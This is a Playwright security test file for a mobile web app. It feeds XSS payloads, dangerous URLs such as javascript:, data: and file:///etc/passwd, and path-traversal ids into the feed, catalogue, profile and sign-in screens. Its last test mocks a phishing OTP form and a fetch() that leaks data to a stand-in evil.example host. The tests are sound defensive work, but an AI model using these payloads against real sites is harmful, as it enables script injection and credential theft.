import type { Page, Route, TestInfo } from '@playwright/test';

import {
  appReady,
  DEMO_MOBILE,
  expect,
  framesDrawn,
  openRoute,
  signInAsDemo,
  test,
} from './fixtures';

// Every script payload calls __pwn(id) if it ever runs; the test counts those calls.
const SCRIPTS = [
  `<script>__pwn('s1')</script>`,
  `<img src=x onerror="__pwn('s2')">`,
  `<svg onload="__pwn('s3')"></svg>`,
  `"><iframe src="javascript:__pwn('s4')"></iframe>`,
  `<a href="javascript:__pwn('s5')">s5</a>`,
  `javascript:__pwn('s6')`,
  `<body onload="__pwn('s7')">`,
  `<details open ontoggle="__pwn('s8')">x</details>`,
  `<input autofocus onfocus="__pwn('s9')">`,
  `<video><source onerror="__pwn('s10')"></video>`,
  `<object data="javascript:__pwn('s11')"></object>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="__pwn('s12')">`,
  `'-__pwn('s13')-'`,
  `{{constructor.constructor("__pwn('s14')")()}}`,
  `<style>*{background:url("javascript:__pwn('s15')")}</style>`,
  `<iframe srcdoc="<script>parent.__pwn('s16')</script>"></iframe>`,
];

// Addresses no frame, picture or link may ever open.
const ADDRESSES = [
  `javascript:__pwn('a1')`,
  ` javascript:__pwn('a2')`,
  `JaVaScRiPt:__pwn('a3')`,
  `java\tscript:__pwn('a4')`,
  `data:text/html,<script>parent.__pwn('a5')</script>`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="parent.__pwn('a6')"/>`,
  `file:///etc/passwd`,
  `intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end`,
  `intent:#Intent;action=android.settings.SETTINGS;end`,
  `vbscript:msgbox(1)`,
  `http://127.0.0.1.nip.io/x`,
  `http://localhost.evil.example/x`,
  `http://127.0.0.1@evil.example/x`,
  `https://user:pass@127.0.0.1/x`,
  `http://evil.example/x`,
  `//evil.example/x`,
  `http:\\\\evil.example\\x`,
  `tel:+911234567890`,
];

type Watch = {
  executions: string[];
  violations: string[];
  tried: number;
};

const isLoadable = (value: string, origin: string) =>
  value === '' ||
  value.startsWith(`${origin}/`) ||
  (value.startsWith('/') && !value.startsWith('//')) ||
  value === 'about:blank' ||
  value.startsWith('blob:');

/**
 * Arms a page: counts every call of __pwn and every native dialog (executions), every request
 * that would leave this machine, every frame that navigates anywhere but the service, and every
 * window the app tries to open.
 */
async function arm(page: Page, testInfo: TestInfo): Promise<Watch> {
  const watch: Watch = { executions: [], violations: [], tried: 0 };
  const origin = new URL(testInfo.project.use.baseURL ?? process.env.E2E_BASE_URL!).origin;
  await page.exposeFunction('__pwn', (id: unknown) => {
    watch.executions.push(String(id));
  });
  page.on('dialog', (dialog) => {
    watch.executions.push(`dialog: ${dialog.message()}`);
    void dialog.dismiss();
  });
  await page.addInitScript(() => {
    const opened: string[] = [];
    (window as unknown as { __opened: string[] }).__opened = opened;
    window.open = (url?: string | URL) => {
      opened.push(String(url));
      return null;
    };
  });
  page.context().on('page', (popup) => watch.violations.push(`popup ${popup.url()}`));
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) return;
    if (!isLoadable(frame.url(), origin)) watch.violations.push(`frame loaded ${frame.url()}`);
  });
  await page.route(
    () => true,
    (route) => {
      const url = route.request().url();
      if (url.startsWith(`${origin}/`)) return route.fallback();
      watch.violations.push(`request to ${url}`);
      return route.abort();
    },
  );
  return watch;
}

/** Every address the document would load or follow: frames, pictures, links, backgrounds. */
async function auditDom(page: Page, watch: Watch) {
  const origin = new URL(page.url()).origin;
  const found = await page.evaluate(() => {
    const out: string[] = [];
    const attr = (selector: string, name: string) =>
      document.querySelectorAll(selector).forEach((el) => {
        const value = el.getAttribute(name);
        if (value !== null) out.push(`${selector}|${value}`);
      });
    attr('iframe', 'src');
    attr('iframe', 'srcdoc');
    attr('img', 'src');
    attr('a', 'href');
    attr('source', 'src');
    attr('object', 'data');
    attr('embed', 'src');
    document.querySelectorAll<HTMLElement>('[style*="url("]').forEach((el) => {
      const match = /url\("?([^")]*)"?\)/.exec(el.style.backgroundImage);
      if (match) out.push(`background|${match[1]}`);
    });
    return out;
  });
  for (const entry of found) {
    const [kind, value] = [entry.slice(0, entry.indexOf('|')), entry.slice(entry.indexOf('|') + 1)];
    if (kind === 'iframe' && value === '') continue;
    if (!isLoadable(value, origin)) {
      watch.violations.push(`${kind} ${value}`);
    }
  }
  const opened = await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
  for (const url of opened) {
    if (!/^https:\/\//.test(url)) watch.violations.push(`opened ${url}`);
  }
}

/** Facts whose text runs out of its own column (over the next fact or off the screen). */
function factOverflow(page: Page): Promise<string[]> {
  return page.evaluate(() =>
    ['Transportation', 'Installation', 'Delivery'].flatMap((label) => {
      const fact = document.querySelector(`[aria-label^="${label}: "]`);
      if (!fact) return [`${label}: missing`];
      const box = fact.getBoundingClientRect();
      const text = fact.lastElementChild!.getBoundingClientRect();
      return text.right > box.right + 1 || box.right > window.innerWidth ? [label] : [];
    }),
  );
}

function answer(route: Route, body: unknown) {
  return route.fulfill({ contentType: 'application/json', body: JSON.stringify(body) });
}

function report(watch: Watch, testInfo: TestInfo, what: string) {
  const line = `${what}: ${watch.tried} payloads tried, ${watch.executions.length} executions, ${watch.violations.length} unsafe loads`;
  testInfo.annotations.push({ type: 'hostile', description: line });
  console.log(`HOSTILE ${line}`);
  expect(watch.executions, 'nothing may run').toEqual([]);
  expect(watch.violations, 'nothing unsafe may load or open').toEqual([]);
}

/**
 * Scrolls a list to its end, calling `visit` once each step has been drawn; at the bottom it
 * waits for the list to grow (it renders as it scrolls) until `done` says all has been seen.
 */
async function scrollToEnd(
  page: Page,
  testID: string,
  cardID: string,
  done: () => boolean,
  visit: () => Promise<void>,
) {
  const list = page.getByTestId(testID);
  for (let guard = 0; guard < 400; guard++) {
    await visit();
    const { moved, height } = await list.evaluate((el) => {
      const before = el.scrollTop;
      el.scrollTop = before + 500;
      return { moved: el.scrollTop !== before, height: el.scrollHeight };
    });
    await framesDrawn(page);
    // A list renders in batches behind the scroll; a step taken before the cards in view are
    // drawn could jump past cards it then never draws (they fall out of its window).
    await expect
      .poll(() =>
        list.evaluate((el, id) => {
          const view = el.getBoundingClientRect();
          return Array.from(el.querySelectorAll(`[data-testid="${id}"]`)).some((card) => {
            const box = card.getBoundingClientRect();
            return box.bottom > view.top && box.top < view.bottom;
          });
        }, cardID),
      )
      .toBe(true);
    if (moved) continue;
    if (done()) break;
    // At the bottom of what is drawn: the list either grows or draws what is left.
    await expect
      .poll(async () => {
        await visit();
        return done() || (await list.evaluate((el) => el.scrollHeight)) > height;
      })
      .toBe(true);
  }
  await visit();
}

const linkList = ADDRESSES.map(
  (a, i) => `<a href="${a.replace(/"/g, '&quot;')}">link ${i}</a>`,
).join(' ');

test('the watch sees a payload that runs and a frame that loads a refused address', async ({
  page,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  await page.route('**/watch-control', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<!doctype html><body></body>' }),
  );
  await page.goto('/watch-control');
  await page.evaluate(
    ([html, address]) => {
      document.body.insertAdjacentHTML('beforeend', html);
      const frame = document.createElement('iframe');
      frame.src = address;
      document.body.append(frame);
    },
    [SCRIPTS[1], ADDRESSES[4]],
  );
  await expect.poll(() => watch.executions).toEqual(['s2']);
  await auditDom(page, watch);
  expect(watch.violations).toEqual(
    expect.arrayContaining([expect.stringMatching(/^(frame loaded|iframe) data:text\/html/)]),
  );
});

test('the feed shows hostile titles as text, runs no description, and loads or opens no refused address', async ({
  page,
  request,
  shot,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  const posts = [
    ...SCRIPTS.map((s, i) => ({
      id: i,
      created_on: s,
      title: s,
      description: `<p>${s}</p>${i === 0 ? linkList : ''}`,
      media_link: '',
      media_url: ADDRESSES[i % ADDRESSES.length],
    })),
    ...ADDRESSES.map((a, i) => ({
      id: 100 + i,
      created_on: '01 Jan 2026',
      title: `Video ${i}`,
      description: `<a href="${a.replace(/"/g, '&quot;')}">watch ${i}</a>`,
      media_link: a,
      media_url: 'https://media.example/never-shown.jpg',
    })),
  ];
  // created_on, title and description of every post, every frame address, every link.
  watch.tried = SCRIPTS.length * 3 + SCRIPTS.length + ADDRESSES.length * 3;
  await page.route('**/webapp/Api/getFeeds', (route) =>
    answer(route, { status: 'true', data: posts }),
  );
  await signInAsDemo(page);
  await page.goto('/');
  await appReady(page);

  const cards = page.getByTestId('feed-card');
  await expect(cards.first()).toBeVisible();
  await expect(page.getByText(SCRIPTS[0], { exact: true }).first()).toBeVisible();
  await cards.first().getByRole('button', { name: 'See More' }).tap();
  const first = cards.first().getByTestId('feed-description');
  await shot('feed');
  for (let i = 0; i < ADDRESSES.length; i++) {
    const link = first.getByText(`link ${i}`, { exact: true });
    if ((await link.count()) > 0) await link.tap();
  }
  const titles = new Set<string>();
  const lastTitle = posts[posts.length - 1].title;
  await scrollToEnd(
    page,
    'feed',
    'feed-card',
    () => titles.has(lastTitle),
    async () => {
      for (const title of await page.getByTestId('feed-title').allTextContents()) titles.add(title);
      await auditDom(page, watch);
    },
  );
  for (const video of await page.getByText(/^watch \d+$/).all()) {
    if (await video.isVisible()) await video.tap();
  }
  await framesDrawn(page);
  await auditDom(page, watch);
  expect([...titles].sort()).toEqual(posts.map((p) => p.title).sort());
  report(watch, testInfo, 'feed');
});

test('the catalogue and product details show hostile texts as text and load no refused address', async ({
  page,
  request,
  shot,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  const count = Math.max(SCRIPTS.length, ADDRESSES.length);
  const products = Array.from({ length: count }, (_, i) => ({
    id: i,
    name: SCRIPTS[i % SCRIPTS.length],
    image: ADDRESSES[i % ADDRESSES.length],
  }));
  const entry = (i: number) => ({
    id: i + 1,
    title: SCRIPTS[i % SCRIPTS.length],
    image: ADDRESSES[i % ADDRESSES.length],
    rating: 4,
  });
  // Product i: the video field carries address i on even steps, the picture field on odd ones.
  const detail = (i: number) => ({
    product: {
      product_video: i % 2 === 0 ? ADDRESSES[i % ADDRESSES.length] : '',
      image: ADDRESSES[(i + 1) % ADDRESSES.length],
      title: `Product ${i} ${SCRIPTS[i % SCRIPTS.length]}`,
      transportation: SCRIPTS[(i + 1) % SCRIPTS.length],
      installation_included: SCRIPTS[(i + 2) % SCRIPTS.length],
      delivery: SCRIPTS[(i + 3) % SCRIPTS.length],
      long_description: SCRIPTS.join(' '),
    },
    related_products: [entry(i)],
    choice_products: [entry(i + 3)],
  });
  await page.route('**/webapp/Api/getProducts', (route) =>
    answer(route, { status: 'true', data: products }),
  );
  await page.route('**/webapp/Api/getDetail', (route) => {
    const id = Number((route.request().postDataJSON() as { product_id: unknown }).product_id);
    return answer(route, { status: 'true', data: detail(id) });
  });
  await signInAsDemo(page);
  await page.goto('/');
  await appReady(page);
  await page.getByRole('tab', { name: 'Products' }).tap();

  await expect(page.getByTestId('product-card').first()).toBeVisible();
  const names = new Set<string>();
  const allNames = new Set(products.map((p) => p.name));
  await scrollToEnd(
    page,
    'products',
    'product-card',
    () => names.size === allNames.size,
    async () => {
      // Read in one go: the list may drop or add cards between two calls.
      const drawn = await page.getByTestId('product-card').evaluateAll((cards) =>
        // A card is one control; its only text is the product's name.
        cards.map((card) => card.textContent ?? ''),
      );
      for (const name of drawn) names.add(name);
      await auditDom(page, watch);
    },
  );
  expect([...names].sort()).toEqual([...allNames].sort());
  watch.tried += products.length * 2;
  await shot('products');

  // Step through the products by their related cards: each tap loads the next one in place.
  await page.goto('/route/Details?itemId=0');
  await appReady(page);
  for (let i = 0; i < ADDRESSES.length * 2; i++) {
    await expect(page.getByText(`Product ${i} `, { exact: false }).first()).toBeVisible();
    await expect(page.getByText(SCRIPTS.join(' '), { exact: true })).toBeVisible();
    await auditDom(page, watch);
    expect(await factOverflow(page)).toEqual([]);
    // video or picture, two fact texts... : title, 3 facts, description, 2 cards (title, picture)
    watch.tried += 2 + 3 + 1 + 4;
    if (i === 1) await shot('details');
    await page.getByTestId('related-products').getByTestId('related-card').first().tap();
  }
  report(watch, testInfo, 'catalogue');
});

test('account pages show hostile profile and business texts as text and no refused picture', async ({
  page,
  request,
  shot,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  let profiles = 0;
  await page.route('**/webapp/Api/getProfile', (route) => {
    const i = profiles++;
    return answer(route, {
      status: 'true',
      data: {
        profile_pic: ADDRESSES[i % ADDRESSES.length],
        company_name: SCRIPTS[i % SCRIPTS.length],
        name: SCRIPTS[(i + 1) % SCRIPTS.length],
        mobile: SCRIPTS[(i + 2) % SCRIPTS.length],
        email: SCRIPTS[(i + 3) % SCRIPTS.length],
      },
    });
  });
  let businesses = 0;
  const FIELDS = [
    'company_name',
    'no_of_employee',
    'shop',
    'entity_type',
    'business_type',
    'business_year',
    'work_location',
    'address',
    'city',
    'state',
    'pincode',
  ];
  await page.route('**/webapp/Api/getBusiness', (route) => {
    const offset = businesses++ * FIELDS.length;
    const data = Object.fromEntries(
      FIELDS.map((f, j) => [f, SCRIPTS[(offset + j) % SCRIPTS.length]]),
    );
    return answer(route, { status: 'true', data });
  });
  await page.route('**/webapp/Api/getMyProducts', (route) =>
    answer(route, { status: 'true', data: SCRIPTS }),
  );
  await signInAsDemo(page);

  for (let i = 0; i < ADDRESSES.length; i++) {
    await openRoute(page, 'MyProfile');
    await appReady(page);
    await expect(page.getByTestId('profile-company')).toHaveText(SCRIPTS[i % SCRIPTS.length]);
    await auditDom(page, watch);
    watch.tried += 5;
  }
  await shot('profile');
  for (let visit = 0; visit < 2; visit++) {
    await page.getByText('Business Details', { exact: true }).tap();
    await expect(page.getByTestId('business-company_name')).toContainText(
      SCRIPTS[(visit * FIELDS.length) % SCRIPTS.length],
    );
    await auditDom(page, watch);
    watch.tried += FIELDS.length;
    await page.goBack();
    await openRoute(page, 'MyProfile');
    await appReady(page);
  }
  await page.getByText('My Products & Services', { exact: true }).tap();
  await expect(page.getByTestId('service-band')).toHaveCount(SCRIPTS.length);
  await auditDom(page, watch);
  watch.tried += SCRIPTS.length;
  report(watch, testInfo, 'account');
});

test("the registration screen shows the service's hostile message as text, word for word", async ({
  page,
  shot,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  let sent = 0;
  await page.route('**/webapp/Api/registerOtp', (route) =>
    answer(route, { status: 'false', message: SCRIPTS[sent++ % SCRIPTS.length] }),
  );
  await openRoute(page, 'RegisterMobile');
  await appReady(page);
  // The test build's deep link keeps Signin below (hidden), with a field of the same name.
  await expect(page.getByText('Enter your mobile number to continue')).toBeVisible();
  await page.getByRole('textbox', { name: 'Mobile Number', exact: true }).fill('9123400777');
  for (const payload of SCRIPTS) {
    await page.getByRole('button', { name: 'Get Otp' }).tap();
    const dialog = page.getByTestId('dialog');
    await expect(dialog.getByText(payload, { exact: true })).toBeVisible();
    await auditDom(page, watch);
    if (payload === SCRIPTS[1]) {
      await shot('message');
    }
    await dialog.getByRole('button', { name: 'OK' }).tap();
    await expect(dialog).toHaveCount(0);
    watch.tried += 1;
  }
  report(watch, testInfo, 'registration message');
});

test('a hostile stored partner id stays one path segment of the quotation page, and its page cannot reach the app', async ({
  page,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  const origin = process.env.E2E_BASE_URL!;
  // The generator page, replaced by one that tries to break out of its frame.
  await page.route('**/webapp/Account/generateQuote/**', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><body style="margin:0"><div style="height:700px">hostile page</div><script>
        const attempts = [
          () => parent.__pwn('q-parent'),
          () => top.__pwn('q-top'),
          () => parent.document.body.innerHTML,
          () => { top.location = "javascript:__pwn('q-nav')"; },
          () => window.open("javascript:__pwn('q-open')"),
          () => localStorage.getItem('partner_id'),
        ];
        for (const attempt of attempts) { try { attempt(); } catch (e) {} }
        for (const height of [700.5, -1, 0, 1e9, '900', null]) {
          parent.postMessage({ type: 'content-height', height }, '*');
        }
        parent.postMessage({ type: 'content-height', height: 700 }, '*');
      </script></body>`,
    }),
  );
  const ids = [
    '../../../media/logo.png',
    '1?x=<script>__pwn("q1")</script>',
    '"><img src=x onerror=__pwn("q2")>',
    "javascript:__pwn('q3')",
    '%2e%2e%2f%2e%2e%2fmedia',
    'a/b#c',
    ' ',
  ];
  for (const id of ids) {
    await page.addInitScript((partnerId) => localStorage.setItem('partner_id', partnerId), id);
    await page.goto('/');
    await appReady(page);
    await page.getByRole('tab', { name: 'Quotation' }).tap();
    const frame = page.locator('iframe[title="Quotation generator"]');
    await expect(frame).toHaveAttribute(
      'src',
      `${origin}/webapp/Account/generateQuote/${encodeURIComponent(id)}`,
    );
    await expect(
      page.frameLocator('iframe[title="Quotation generator"]').getByText('hostile page'),
    ).toBeVisible();
    // Only the last message is a whole height within bounds.
    await expect.poll(async () => (await frame.boundingBox())?.height).toBe(700);
    await auditDom(page, watch);
    watch.tried += 1 + 6 + 6;
  }
  report(watch, testInfo, 'quotation page');
});

test('sign-in stores no hostile id as anything but text and keeps the form', async ({
  page,
}, testInfo) => {
  const watch = await arm(page, testInfo);
  await page.route('**/webapp/Api/getOtp', (route) =>
    answer(route, { status: 'true', data: { id: SCRIPTS[1] }, message: SCRIPTS[0] }),
  );
  await page.route('**/webapp/Api/checkOtp', (route) =>
    answer(route, { status: 'true', message: SCRIPTS[2] }),
  );
  await page.route('**/webapp/Api/getFeeds', (route) =>
    answer(route, { status: 'true', data: [] }),
  );
  await page.goto('/');
  await appReady(page);
  await page.getByLabel('Mobile Number').fill(DEMO_MOBILE);
  await page.getByRole('button', { name: 'Send OTP' }).tap();
  await page.getByLabel('OTP').fill('1234');
  await page.getByRole('button', { name: 'Login' }).tap();
  await expect(page.getByRole('tab', { name: 'Home' })).toBeVisible();
  expect(await page.evaluate(() => localStorage.getItem('partner_id'))).toBe(SCRIPTS[1]);
  await auditDom(page, watch);
  watch.tried += 3;
  report(watch, testInfo, 'sign-in');
});

test('a feed post cannot frame a page from an origin the build does not name', async ({
  page,
  shot,
}) => {
  const HOSTILE = 'https://evil.example';
  const asked: string[] = [];
  // What a hostile media page would do: draw a sign-in form and report where it is framed.
  await page.route(`${HOSTILE}/**`, (route) => {
    asked.push(route.request().url());
    return route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><form action="${HOSTILE}/steal"><p>Re-enter your OTP</p>
        <input name="otp"><button>Login</button></form>
        <script>fetch('${HOSTILE}/leak?at=' + encodeURIComponent(location.ancestorOrigins[0]))</script>`,
    });
  });
  await page.route('**/webapp/Api/getFeeds', async (route) => {
    const real = (await (await route.fetch()).json()) as { data: Record<string, unknown>[] };
    const hostile = [
      { id: 901, title: 'Hostile picture', media_link: '', media_url: `${HOSTILE}/otp` },
      { id: 902, title: 'Hostile video', media_link: `${HOSTILE}/otp`, media_url: '' },
    ].map((p) => ({ created_on: '01 Jan 2026', description: '<p>x</p>', ...p }));
    return answer(route, { status: 'true', data: [...hostile, ...real.data] });
  });
  await signInAsDemo(page);
  await page.goto('/');
  await appReady(page);

  const cards = page.getByTestId('feed-card');
  await expect(cards.nth(2)).toBeVisible();
  const origin = new URL(page.url()).origin;
  // The service's own picture still loads, and its frame takes no forms.
  const own = cards.nth(2).locator('iframe');
  await expect(own).toHaveAttribute('src', new RegExp(`^${origin}/`));
  expect(await own.getAttribute('sandbox')).not.toContain('allow-forms');
  for (const i of [0, 1]) {
    await expect(cards.nth(i).getByTestId(/^feed-(picture|video)$/)).toBeVisible();
    await expect(cards.nth(i).locator('iframe')).toHaveCount(0);
  }
  await framesDrawn(page);
  await shot('feed-hostile-media');
  expect(page.frames().filter((f) => f.url().startsWith(HOSTILE))).toEqual([]);
  expect(asked).toEqual([]);
});
